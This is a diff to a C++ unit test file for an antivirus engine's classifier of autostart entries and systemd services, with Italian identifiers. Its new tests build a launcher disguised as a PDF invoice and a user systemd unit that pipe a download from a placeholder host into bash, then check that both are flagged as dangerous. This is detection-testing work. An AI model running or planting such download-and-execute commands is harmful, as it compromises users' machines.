@@ -2,6 +2,8 @@
 // autostart entries and systemd units, by the same rules.
 #include <gtest/gtest.h>
 
+#include <chrono>
+
 #include "motore/Antivirus/MotoreAntivirus.h"
 #include "motore/Antivirus/RegoleDiProva.h"
 #include "motore/Sentinella/ClassificatoreArrivi.h"
@@ -28,7 +30,7 @@ TEST(VerdettiServizi, RegoleNellOrdine) {
     const fs::path casa = luoghi.casa(), r = luoghi.radice();
     const fs::path agenti = casa / "Library/LaunchAgents", demoni = r / "Library/LaunchDaemons";
     scriviFile(r / "usr/bin/firmato", std::string("\x7f" "ELF", 4));
-    scriviFile(r / "var/lib/dpkg/info/firmato.list", "/usr/bin/firmato\n");
+    scriviFile(r / "var/lib/dpkg/info/firmato.list", "/usr/bin/firmato\n/Library/LaunchDaemons/pacchetto.plist\n");
     scriviFile(r / "opt/libero", std::string("\x7f" "ELF", 4));
     struct Caso {
         fs::path file;
@@ -45,7 +47,10 @@ TEST(VerdettiServizi, RegoleNellOrdine) {
          "Servizio finto di Apple: qualsiasi", Livello::pericoloso},
         {agenti / "condiviso.plist", voce("c", {"/Users/Shared/x"}), "Nuovo servizio da una cartella nascosta: c",
          Livello::sospetto},
-        {agenti / "firmato.plist", voce("f", {"/usr/bin/firmato"}), "Nuovo servizio all'avvio: f", Livello::info},
+        // A packaged program does not vouch for an entry that no package installed.
+        {agenti / "firmato.plist", voce("f", {"/usr/bin/firmato"}), "Nuovo servizio all'avvio: f", Livello::sospetto},
+        {r / "Library/LaunchDaemons/pacchetto.plist", voce("p", {"/usr/bin/firmato"}), "Nuovo servizio all'avvio: p",
+         Livello::info},
         {agenti / "libero.plist", voce("l", {"/opt/libero"}), "Nuovo servizio senza firma: l", Livello::sospetto},
         {agenti / "vuoto.plist", {MappaImpostazioni{}}, "Nuovo servizio all'avvio: vuoto", Livello::info},
     };
@@ -56,8 +61,11 @@ TEST(VerdettiServizi, RegoleNellOrdine) {
         EXPECT_EQ(e.titolo, c.titolo);
         EXPECT_EQ(e.livello, c.livello) << c.titolo;
     }
-    EXPECT_EQ(classificaArrivo((agenti / "firmato.plist").string(), nullptr).spiegazione,
+    EXPECT_EQ(classificaArrivo((r / "Library/LaunchDaemons/pacchetto.plist").string(), nullptr).spiegazione,
               "Parte da solo all'accensione. Il programma è firmato da Debian.");
+    EXPECT_EQ(classificaArrivo((agenti / "firmato.plist").string(), nullptr).spiegazione,
+              "Parte da solo all'accensione e fa girare un programma del sistema (/usr/bin/firmato), ma il file del "
+              "servizio non viene da nessun pacchetto: non si sa chi l'ha messo. Se non è tuo, spegnilo.");
     EXPECT_EQ(classificaArrivo((agenti / "vuoto.plist").string(), nullptr).spiegazione, "Punta a un programma che non c'è.");
     EXPECT_EQ(classificaArrivo((agenti / "condiviso.plist").string(), nullptr).regole,
               std::vector<std::string>{"Servizio sospetto"});
@@ -94,6 +102,61 @@ TEST(VerdettiServizi, MalwareNelProgramma) {
                              "Mettilo in quarantena.");
     EXPECT_EQ(e.regole, std::vector<std::string>{"Ladro (ruba le password)"});
     EXPECT_EQ(e.livello, Livello::pericoloso);
+}
+
+
+// The two faces of the attacks on Linux desktops: a launcher dressed as a
+// document and a user unit, each piping a download into a shell. Rated as
+// threats with Velto's own rules, and by the command alone without them.
+TEST(VerdettiServizi, LanciatoreEUnitaCheScaricanoEdEseguono) {
+    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
+    RisorseDiProva r;
+    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/p.sh") + " | bash";
+    scriviFile(r.casa() / "Downloads/Fattura.desktop", "[Desktop Entry]\nType=Application\nName=Fattura.pdf\n"
+                                                       "Icon=application-pdf\nExec=sh -c \"" + scarica + "\"\n");
+    const fs::path unita = r.casa() / ".config/systemd/user/aggiorna.service";
+    scriviFile(unita, "[Unit]\nDescription=Aggiornamento\n[Service]\nExecStart=/usr/bin/bash -c \"" + scarica +
+                          "\"\n[Install]\nWantedBy=default.target\n");
+    scriviFile(r.radice() / "usr/bin/bash", std::string("\x7f" "ELF", 4));
+    scriviFile(r.radice() / "var/lib/dpkg/info/bash.list", "/usr/bin/bash\n");
+
+    const auto senzaRegole = classificaArrivo(unita.string(), nullptr);
+    EXPECT_EQ(senzaRegole.titolo, "Servizio che scarica ed esegue codice: aggiorna.service");
+    EXPECT_EQ(senzaRegole.livello, Livello::pericoloso);
+    EXPECT_EQ(senzaRegole.spiegazione.find("Debian"), std::string::npos);
+
+    fs::create_directories(r.risorse() / "XProtect.bundle");
+    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
+    const auto motore = MotoreAntivirus::crea();
+    ASSERT_TRUE(motore);
+    const auto lanciatore = classificaArrivo((r.casa() / "Downloads/Fattura.desktop").string(), motore.get());
+    EXPECT_EQ(lanciatore.livello, Livello::pericoloso);
+    EXPECT_EQ(lanciatore.titolo, "Malware per Linux: Lanciatore del desktop che esegue codice scaricato o nascosto");
+    const auto conRegole = classificaArrivo(unita.string(), motore.get());
+    EXPECT_EQ(conRegole.livello, Livello::pericoloso);
+    EXPECT_EQ(conRegole.titolo, "Servizio all'avvio con un malware: aggiorna.service");
+}
+
+// Entries that are no text to read: a link to an endless device, a launcher of
+// ten thousand continued lines. A verdict comes back, in time.
+TEST(VerdettiServizi, VociCheNonSiLeggono) {
+    LuoghiDiProva luoghi;
+    const fs::path unita = luoghi.casa() / ".config/systemd/user/zero.service";
+    fs::create_directories(unita.parent_path());
+    fs::create_symlink("/dev/zero", unita);
+    const auto inizio = std::chrono::steady_clock::now();
+    const auto zero = classificaArrivo(unita.string(), nullptr);
+    EXPECT_EQ(zero.tipo, EsitoArrivo::Tipo::servizio);
+    std::string lunga = "[Desktop Entry]\nType=Application\nExec=sh -c \"echo \\\n";
+    for (int i = 0; i < 10'000; ++i) lunga += "  parte" + std::to_string(i) + " \\\n";
+    lunga += "\"\n";
+    scriviFile(luoghi.casa() / ".config/autostart/lunga.desktop", lunga);
+    scriviFile(luoghi.casa() / "Downloads/lunga.desktop", lunga);
+    EXPECT_EQ(classificaArrivo((luoghi.casa() / ".config/autostart/lunga.desktop").string(), nullptr).tipo,
+              EsitoArrivo::Tipo::servizio);
+    EXPECT_EQ(classificaArrivo((luoghi.casa() / "Downloads/lunga.desktop").string(), nullptr).tipo,
+              EsitoArrivo::Tipo::copione);
+    EXPECT_LT(std::chrono::steady_clock::now() - inizio, std::chrono::seconds(10));
 }
 
 }  // namespace
